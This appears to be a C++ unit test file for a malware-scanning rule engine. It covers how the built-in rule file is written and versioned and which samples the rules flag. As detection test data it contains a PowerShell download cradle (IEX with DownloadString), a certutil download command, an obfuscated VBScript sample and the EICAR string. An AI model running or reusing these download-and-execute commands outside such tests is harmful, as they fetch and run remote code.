// The built-in rule file: when it is written, its exact form, and what the
// built-in rules match once loaded.
#include "engine/rules/builtin.h"

#include <gtest/gtest.h>

#include "base/bytes.h"
#include "engine/rules/engine.h"
#include "engine/temp_folder.h"

namespace app_lib::engine::yara {
namespace {

using testing::TempFolder;

TEST(BuiltinRules, AnEmptyFolderReceivesTheFileAndItsMarker) {
  TempFolder folder;
  folder.write("mine.json", R"([{"name":"Mine","description":"d","severity":"s","threat_type":"t"}])");
  auto engine = YaraEngine::create(folder.path());
  EXPECT_EQ(TempFolder::read(folder / kRulesVersionFile), "8");
  EXPECT_EQ(TempFolder::read(folder / kDefaultRulesFile), default_rules_text());
  EXPECT_EQ(engine->rule_count(), 6u);
  auto read = read_rule_file(default_rules_text());
  ASSERT_TRUE(read) << read.error().display();
  std::vector<std::string> names;
  for (const YaraRule& r : *read) names.push_back(r.name);
  EXPECT_EQ(names, (std::vector<std::string>{"EICAR.TestFile", "Suspicious.PowerShell.Download",
                                             "Suspicious.Script.Obfuscation", "Suspicious.Batch.Download",
                                             "Ransomware.FileExtension.Warning"}));
}

TEST(BuiltinRules, TheFileIsPrettyPrintedWithSortedKeys) {
  const std::string text = default_rules_text();
  const std::string first_rule =
      "[\n"
      "  {\n"
      "    \"condition\": \"any\",\n"
      "    \"description\": \"EICAR anti-malware test file\",\n"
      "    \"max_file_size\": 1024,\n"
      "    \"name\": \"EICAR.TestFile\",\n"
      "    \"severity\": \"critical\",\n"
      "    \"strings\": [\n"
      "      {\n"
      "        \"ascii\": true,\n"
      "        \"id\": \"eicar_string\",\n"
      "        \"value\": \"X5O!P%@AP[4\\\\PZX54(P^)7CC)7}$EICAR-STANDARD-ANTIVIRUS-TEST-FILE!$H+H*\",\n"
      "        \"wide\": false\n"
      "      }\n"
      "    ],\n"
      "    \"target_extensions\": [],\n"
      "    \"threat_type\": \"TestFile\"\n"
      "  },\n"
      "  {\n"
      "    \"condition\": \"all\",\n"
      "    \"description\": \"PowerShell download cradle \xe2\x80\x94 may indicate dropper\",\n";
  EXPECT_EQ(text.substr(0, first_rule.size()), first_rule);
  EXPECT_TRUE(text.ends_with("\n]"));
  const std::string ransom_keys =
      "  {\n    \"at_most\": {\n      \"times\": 10,\n      \"value\": \"ransomware\"\n    },\n"
      "    \"condition\": \"all_groups\",\n";
  EXPECT_NE(text.find(ransom_keys), std::string::npos);
  EXPECT_NE(text.find("\"ascii\": true,\n        \"group\": \"demand\",\n        \"id\": \"demand_1\",\n"
                      "        \"telltale\": true,\n        \"value\": \"btc\",\n        \"wide\": true,\n"
                      "        \"word\": true\n"),
            std::string::npos);
}

TEST(BuiltinRules, TheMarkerDecidesWhetherTheFileIsWrittenAgain) {
  struct Case {
    const char* what;
    std::optional<std::string> marker;  // none: no marker file
    bool file_there;
    bool rewritten;
  };
  const std::vector<Case> cases = {
      {"current marker", "8", true, false},      {"marker with a line break", "8\r\n", true, false},
      {"marker in spaces", "  8 ", true, false}, {"the version before", "7", true, true},
      {"leading zero", "08", true, true},        {"no marker", std::nullopt, true, true},
      {"marker not text", "\xFF", true, true},   {"marker but no file", "8", false, true},
  };
  for (const Case& c : cases) {
    TempFolder folder;
    const std::string edited = R"([{"name":"Edited","description":"d","severity":"s","threat_type":"t"}])";
    if (c.file_there) folder.write(std::string(kDefaultRulesFile), edited);
    if (c.marker) folder.write(std::string(kRulesVersionFile), *c.marker);
    auto engine = YaraEngine::create(folder.path());
    const std::string now = TempFolder::read(folder / kDefaultRulesFile);
    EXPECT_EQ(now == default_rules_text(), c.rewritten) << c.what;
    EXPECT_EQ(now == edited, !c.rewritten) << c.what;
    EXPECT_EQ(engine->rule_count(), c.rewritten ? 5u : 1u) << c.what;
    if (c.rewritten) {
      EXPECT_EQ(TempFolder::read(folder / kRulesVersionFile), "8") << c.what;
    }
  }
}

TEST(BuiltinRules, AFailedWriteLeavesTheMarkerAlone) {
  TempFolder folder;
  // A folder where the file should be makes the write fail.
  std::filesystem::create_directories(folder / kDefaultRulesFile);
  folder.write(std::string(kRulesVersionFile), "5");
  auto engine = YaraEngine::create(folder.path());
  EXPECT_EQ(TempFolder::read(folder / kRulesVersionFile), "5");
}

TEST(BuiltinRules, WhatTheBuiltInRulesMatch) {
  TempFolder folder;
  auto engine = YaraEngine::create(folder.path());
  const std::string eicar(kEicarText);
  const std::string cradle = "IEX(New-Object Net.WebClient).DownloadString('http://x')";
  struct Case {
    const char* what;
    std::string name;
    std::string data;
    std::optional<std::string> fires;
  };
  const std::vector<Case> cases = {
      {"test file of 68 bytes", "eicar.com", eicar, "EICAR.TestFile"},
      {"test text at the start of 2000 bytes", "big.txt", eicar + std::string(2000 - eicar.size(), ' '),
       std::nullopt},
      {"download cradle", "run.ps1", cradle, "Suspicious.PowerShell.Download"},
      {"cradle without its web client", "run.ps1", "IEX(New-Object x).DownloadString('y')", std::nullopt},
      {"cradle in a text file", "run.txt", cradle, std::nullopt},
      {"obfuscated script", "a.vbs", "x = Chr(65) & fromCharCode(1) & Eval(s)",
       "Suspicious.Script.Obfuscation"},
      // The web application's script body is what this rule reads, though the
      // ransom-note rule reads only the page's visible text.
      {"obfuscated script in a web application", "tool.hta",
       "<html><head><script language=\"VBScript\">x = Chr(65) & fromCharCode(1) & Eval(s)</script></head>"
       "<body>Loading</body></html>",
       "Suspicious.Script.Obfuscation"},
      {"batch download", "get.cmd", "certutil -urlcache -f http://x y\r\n", "Suspicious.Batch.Download"},
      {"batch download in a comment", "get.bat", "rem certutil -decode a b\r\n", std::nullopt},
  };
  for (const Case& c : cases) {
    const auto hit = match_rules(*engine, c.name, bytes_of(c.data));
    EXPECT_EQ(hit ? std::optional<std::string>(hit->name) : std::nullopt, c.fires) << c.what;
  }
}

}  // namespace
}  // namespace app_lib::engine::yara
